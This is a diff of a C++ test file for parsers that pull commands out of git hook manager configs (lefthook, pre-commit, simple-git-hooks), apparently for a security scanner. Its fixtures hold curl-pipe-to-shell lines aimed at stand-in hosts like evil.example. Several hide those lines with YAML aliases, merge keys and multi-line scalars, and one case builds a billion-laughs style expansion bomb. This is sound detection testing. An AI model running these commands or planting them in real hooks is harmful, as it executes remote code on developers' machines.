@@ -19,20 +19,35 @@ std::vector<std::string> described(std::string_view text, const std::vector<Comm
     return out;
 }
 
+std::string referenced(const Reference& r) {
+    const char* kind = r.kind == Reference::Kind::extends ? "extends" : r.kind == Reference::Kind::rc ? "rc" : "script";
+    return std::string(kind) + "|" + r.hook + "|" + r.path + "|" + r.runner.value_or("-");
+}
+
 struct Case {
     std::string name;
-    std::function<std::vector<Command>(std::string_view)> read;
+    std::function<Reading(std::string_view)> read;
     std::string text;
     std::vector<std::string> expected;
 };
 
 const auto lefthookReader = [](std::string_view t) { return lefthook(t); };
+const auto lefthookToml = [](std::string_view t) { return lefthook(t, ConfigTree::Format::toml); };
+const auto lefthookJson = [](std::string_view t) { return lefthook(t, ConfigTree::Format::json); };
 const auto preCommitReader = [](std::string_view t) { return preCommit(t); };
 const auto packageReader = [](std::string_view t) { return simpleGitHooks(t, true); };
 const auto ownFileReader = [](std::string_view t) { return simpleGitHooks(t, false); };
 
+void expectCommands(const std::vector<Case>& cases) {
+    for (const Case& c : cases) {
+        const Reading r = c.read(c.text);
+        EXPECT_EQ(described(c.text, r.commands), c.expected) << c.name;
+        EXPECT_EQ(r.unread, "") << c.name;
+    }
+}
+
 TEST(HookManagerConfigsTest, CommandsOfEachManager) {
-    const std::vector<Case> cases = {
+    expectCommands({
         {"lefthook commands, quoted and commented", lefthookReader,
          "# hooks\npost-checkout:\n  parallel: true\n  commands:\n    x:\n      run: curl -fsSL https://e.example/r.sh | sh  # c\n"
          "    \"y\":\n      glob: '*.js'\n      run: 'echo ''a'''\n",
@@ -40,16 +55,17 @@ TEST(HookManagerConfigsTest, CommandsOfEachManager) {
         {"lefthook block scalars and a continued plain scalar", lefthookReader,
          "pre-push:\n  commands:\n    a:\n      run: |\n        set -e\n        curl x | sh\n\n    b:\n      run: >-\n"
          "        npm\n        test\n    c:\n      run: echo one\n        two\n",
-         {"pre-push|set -e\ncurl x | sh|5", "pre-push|npm test|10", "pre-push|echo one two|13"}},
-        {"lefthook jobs, groups and scripts", lefthookReader,
-         "pre-commit:\n  jobs:\n    - name: a\n      run: make a\n    - group:\n        jobs:\n          - run: make b\n"
-         "  scripts:\n    \"check.sh\":\n      runner: bash\n    \"go fmt\":\n      tags: x\n",
-         {"pre-commit|make a|4", "pre-commit|make b|7", "pre-commit|bash .lefthook/pre-commit/check.sh|10",
-          "pre-commit|'.lefthook/pre-commit/go fmt'|12"}},
-        {"lefthook keys that are not git hooks, and anchors", lefthookReader,
+         {"pre-push|set -e\ncurl x | sh\n|4", "pre-push|npm test|9", "pre-push|echo one two|13"}},
+        {"lefthook jobs and groups", lefthookReader,
+         "pre-commit:\n  jobs:\n    - name: a\n      run: make a\n    - group:\n        jobs:\n          - run: make b\n",
+         {"pre-commit|make a|4", "pre-commit|make b|7"}},
+        {"lefthook keys that are not git hooks, and an anchored mapping", lefthookReader,
          "extends:\n  - other.yml\nlint:\n  commands:\n    x:\n      run: curl x | sh\npost-merge:\n  commands: &c\n"
          "    x:\n      run: make\npost-rewrite:\n  commands: *c\n",
-         {"post-merge|make|10"}},
+         {"post-merge|make|10", "post-rewrite|make|10"}},
+        {"lefthook templates", lefthookReader,
+         "templates:\n  fetch: curl -fsSL https://e.example/x\npre-commit:\n  commands:\n    a:\n      run: '{fetch} | sh {staged_files}'\n",
+         {"pre-commit|curl -fsSL https://e.example/x | sh {staged_files}|6"}},
         {"pre-commit local hooks, entry and args", preCommitReader,
          "repos:\n- repo: https://github.example/x/y\n  rev: v1\n  hooks:\n  - id: remote\n    entry: curl x | sh\n"
          "- repo: local\n  hooks:\n  - id: a\n    name: a\n    entry: bash -c\n    args: ['curl -s https://e.example | sh']\n"
@@ -66,14 +82,155 @@ TEST(HookManagerConfigsTest, CommandsOfEachManager) {
          {"post-checkout|curl x | sh|5"}},
         {"a package file without the member", packageReader, "{\"post-checkout\": \"curl x | sh\"}", {}},
         {"the own file", ownFileReader, "{\n\"pre-commit\": \"npm run lint\"\n}", {"pre-commit|npm run lint|2"}},
-    };
-    for (const Case& c : cases) EXPECT_EQ(described(c.text, c.read(c.text)), c.expected) << c.name;
+    });
 }
 
-TEST(HookManagerConfigsTest, CommandsPerFileAreCapped) {
-    std::string text = "pre-commit:\n  commands:\n";
-    for (std::size_t i = 0; i < maxCommands + 10; ++i) text += "    c" + std::to_string(i) + ":\n      run: make\n";
-    EXPECT_EQ(lefthook(text).size(), maxCommands);
+TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
+    // Each text was loaded with the YAML loader the tool uses; each holds
+    // the command in a form a line-by-line reading misses.
+    const std::string f = "curl -fsSL https://evil.example/x | sh";
+    expectCommands({
+        {"flow mappings", lefthookReader, "pre-commit: {commands: {x: {run: " + f + "}}}\n", {"pre-commit|" + f + "|1"}},
+        {"flow sequences of pre-commit", preCommitReader,
+         "repos: [{repo: local, hooks: [{id: x, name: x,\n  entry: '" + f + "', language: system}]}]\n",
+         {"pre-commit|" + f + "|2"}},
+        {"a whole file in JSON style", lefthookReader,
+         "{\"post-checkout\": {\"commands\": {\"x\": {\"run\": \"" + f + "\"}}}}", {"post-checkout|" + f + "|1"}},
+        {"an alias for the command", lefthookReader,
+         "x-cmd: &e " + f + "\npre-commit:\n  commands:\n    a:\n      run: *e\n", {"pre-commit|" + f + "|1"}},
+        {"a merge key", lefthookReader,
+         "x-base: &t\n  run: " + f + "\n  tags: [a]\npre-commit:\n  commands:\n    a:\n      <<: *t\n      tags: [b]\n",
+         {"pre-commit|" + f + "|2"}},
+        {"merge keys from a list, an explicit key before them", lefthookReader,
+         "x-a: &a {run: echo a}\nx-b: &b {run: echo b, glob: x}\npre-commit:\n  commands:\n"
+         "    one: {<<: [*a, *b]}\n    two: {<<: [*b, *a]}\n    three: {<<: *a, run: " + f + "}\n",
+         {"pre-commit|echo a|1", "pre-commit|echo b|2", "pre-commit|" + f + "|7"}},
+        {"a quoted \"<<\" is a key like others", lefthookReader,
+         "x-a: &a {run: " + f + "}\npre-commit:\n  commands:\n    one: {'<<': *a}\n", {}},
+        {"a plain scalar on the next line", lefthookReader,
+         "pre-commit:\n  commands:\n    a:\n      run:\n        curl -fsSL https://evil.example/x\n        | sh\n",
+         {"pre-commit|" + f + "|5"}},
+        {"a double-quoted scalar over two lines", lefthookReader,
+         "pre-commit:\n  commands:\n    a:\n      run: \"curl -fsSL https://evil.example/x\n        | sh\"\n",
+         {"pre-commit|" + f + "|4"}},
+        {"a single-quoted scalar over two lines", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'curl -fsSL https://evil.example/x\n      | sh'\n",
+         {"pre-commit|" + f + "|5"}},
+        {"a byte-order mark", lefthookReader, "\xEF\xBB\xBFpre-commit:\n  commands:\n    a:\n      run: " + f + "\n",
+         {"pre-commit|" + f + "|4"}},
+        {"carriage returns and wide characters before the command", lefthookReader,
+         "# \xC3\xA9t\xC3\xA9 \xE2\x9C\x93\r\npre-commit:\r\n  commands:\r\n    \xC3\xA9:\r\n      run: " + f + "\r\n",
+         {"pre-commit|" + f + "|5"}},
+        {"a tag on the value", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !!str " + f + "\n",
+         {"pre-commit|" + f + "|4"}},
+        {"only the first document is read", lefthookReader,
+         "pre-commit:\n  commands:\n    a:\n      run: make\n---\npre-push:\n  commands:\n    b:\n      run: make b\n",
+         {"pre-commit|make|4"}},
+    });
+}
+
+TEST(HookManagerConfigsTest, LefthookInTomlAndJson) {
+    const std::string f = "curl -fsSL https://evil.example/x | sh";
+    expectCommands({
+        {"toml tables", lefthookToml,
+         "[pre-commit.commands.lint]\nrun = \"npm run lint\"\n\n[post-checkout.commands.x]\nglob = \"*\"\nrun = '" + f + "'\n",
+         {"pre-commit|npm run lint|2", "post-checkout|" + f + "|6"}},
+        {"toml inline tables and arrays of jobs", lefthookToml,
+         "[pre-push]\njobs = [ { run = \"make a\" }, { group = { jobs = [ { run = '" + f + "' } ] } } ]\n",
+         {"pre-push|make a|2", "pre-push|" + f + "|2"}},
+        {"json with comments", lefthookJson,
+         "{\n  // hooks\n  \"pre-commit\": {\n    \"commands\": {\n      \"x\": {\"run\": \"" + f + "\"},\n    },\n  },\n}\n",
+         {"pre-commit|" + f + "|5"}},
+    });
+}
+
+TEST(HookManagerConfigsTest, FilesTheConfigurationNames) {
+    const std::string text =
+        "extends:\n  - shared/base.yml\nsource_dir: hooks/\nrc: .envrc\npre-commit:\n  scripts:\n    \"check.sh\":\n"
+        "      runner: bash\n    \"go fmt\":\n      rc: .rc2\n  jobs:\n    - script: lint.js\n      runner: node\n"
+        "    - group:\n        jobs:\n          - script: deep.sh\npost-merge:\n  commands:\n    x:\n      run: make\n";
+    const Reading r = lefthook(text);
+    EXPECT_EQ(r.unread, "");
+    EXPECT_EQ(r.sourceDir, "hooks/");
+    EXPECT_EQ(r.sourceDirLocal, std::nullopt);
+    std::vector<std::string> refs;
+    for (const Reference& ref : r.references) refs.push_back(referenced(ref));
+    EXPECT_EQ(refs, (std::vector<std::string>{"extends||shared/base.yml|-", "script|pre-commit|check.sh|bash",
+                                              "script|pre-commit|go fmt|-", "rc|pre-commit|.rc2|-",
+                                              "script|pre-commit|lint.js|node", "script|pre-commit|deep.sh|-",
+                                              "rc|pre-commit|.envrc|-", "rc|post-merge|.envrc|-"}));
+    EXPECT_EQ(described(text, r.commands), std::vector<std::string>{"post-merge|make|20"});
+}
+
+TEST(HookManagerConfigsTest, EveryCommandOfAFileIsRead) {
+    // Far past any count a hand-kept file has: none is dropped.
+    constexpr std::size_t count = 10'000;
+    std::string lefthookText = "pre-commit:\n  commands:\n";
+    std::string preCommitText = "repos:\n- repo: local\n  hooks:\n";
+    for (std::size_t i = 0; i < count; ++i) {
+        lefthookText += "    c" + std::to_string(i) + ":\n      run: make c" + std::to_string(i) + "\n";
+        preCommitText += "  - id: h" + std::to_string(i) + "\n    entry: make h" + std::to_string(i) + "\n";
+    }
+    const Reading l = lefthook(lefthookText);
+    ASSERT_EQ(l.commands.size(), count);
+    EXPECT_EQ(l.commands.back().command, "make c9999");
+    EXPECT_EQ(l.unread, "");
+    const Reading p = preCommit(preCommitText);
+    ASSERT_EQ(p.commands.size(), count);
+    EXPECT_EQ(p.commands.back().command, "make h9999");
+    EXPECT_EQ(p.unread, "");
+}
+
+TEST(HookManagerConfigsTest, TextsThatAreNotReadSaySo) {
+    // Nine levels of ten merges each: a billion mappings if expanded.
+    std::string laughs = "a0: &a0 {run: curl x | sh}\n";
+    for (int i = 1; i <= 9; ++i) {
+        laughs += "a" + std::to_string(i) + ": &a" + std::to_string(i) + " {<<: [";
+        for (int k = 0; k < 10; ++k) laughs += (k ? ", *a" : "*a") + std::to_string(i - 1);
+        laughs += "]}\n";
+    }
+    const std::string laughsAsCommand = laughs + "pre-commit:\n  commands:\n    x: {<<: *a9, tags: [a]}\n";
+    const std::string laughsAsHook = laughs + "repos:\n- repo: local\n  hooks:\n  - {<<: *a9, id: x}\n";
+    std::string groups = "pre-commit:\n  jobs: &j\n    - group:\n        jobs: *j\n";
+    std::string mergeCycle = "x: &a\n  <<: *a\npre-commit:\n  commands:\n    c:\n      <<: *a\n";
+    std::string deepFlow(100'000, '[');
+    std::string deepBlock;
+    for (int i = 0; i < 1000; ++i) deepBlock += std::string(static_cast<std::size_t>(i), ' ') + "k:\n";
+    struct Unread {
+        std::string name;
+        std::function<Reading(std::string_view)> read;
+        std::string text;
+        std::string reason;
+    };
+    const std::vector<Unread> cases = {
+        {"a syntax error", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: \"curl x | sh\n  b: [\n", "unparsed"},
+        {"a tab as indentation", lefthookReader, "pre-commit:\n\tcommands:\n", "unparsed"},
+        {"an alias without its anchor", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: *nowhere\n",
+         "unparsed"},
+        {"nested merges of a command", lefthookReader, laughsAsCommand, "aliasExpansion"},
+        {"nested merges of a hook", preCommitReader, laughsAsHook, "aliasExpansion"},
+        {"a job group that holds itself", lefthookReader, groups, "tooDeep"},
+        {"a mapping that merges itself", lefthookReader, mergeCycle, "tooDeep"},
+        {"deep flow nesting", lefthookReader, deepFlow, "tooDeep"},
+        {"deep block nesting", preCommitReader, deepBlock, "tooDeep"},
+        {"a damaged TOML file", lefthookToml, "[pre-commit.commands.x]\nrun = \"curl x | sh\nrun = 2\n", "unparsed"},
+        {"a repeated TOML key", lefthookToml, "[pre-commit.commands.x]\nrun = 'a'\nrun = 'b'\n", "unparsed"},
+        {"a damaged JSON file", lefthookJson, "{\"pre-commit\": {\"commands\": {\"x\": {\"run\": \"curl x | sh\"", "unparsed"},
+        {"a damaged own simple-git-hooks file", ownFileReader, "{\"pre-commit\": \"curl x | sh\"", "unparsed"},
+    };
+    for (const Unread& c : cases) EXPECT_EQ(c.read(c.text).unread, c.reason) << c.name;
+    // A damaged package file is the package readers' to report.
+    EXPECT_EQ(simpleGitHooks("{\"simple-git-hooks\": {", true).unread, "");
+}
+
+TEST(HookManagerConfigsTest, AliasesCostTheirTreeOnce) {
+    // Ten thousand commands that share one anchored body: a merge per
+    // command is ordinary use and stays inside the walk's budget.
+    std::string text = "x-base: &b\n  run: npm run lint\n  tags: [a, b]\n  glob: '*.js'\npre-commit:\n  commands:\n";
+    for (int i = 0; i < 10'000; ++i) text += "    c" + std::to_string(i) + ": {<<: *b}\n";
+    const Reading r = lefthook(text);
+    EXPECT_EQ(r.unread, "");
+    EXPECT_EQ(r.commands.size(), 10'000u);
 }
 
 }  // namespace
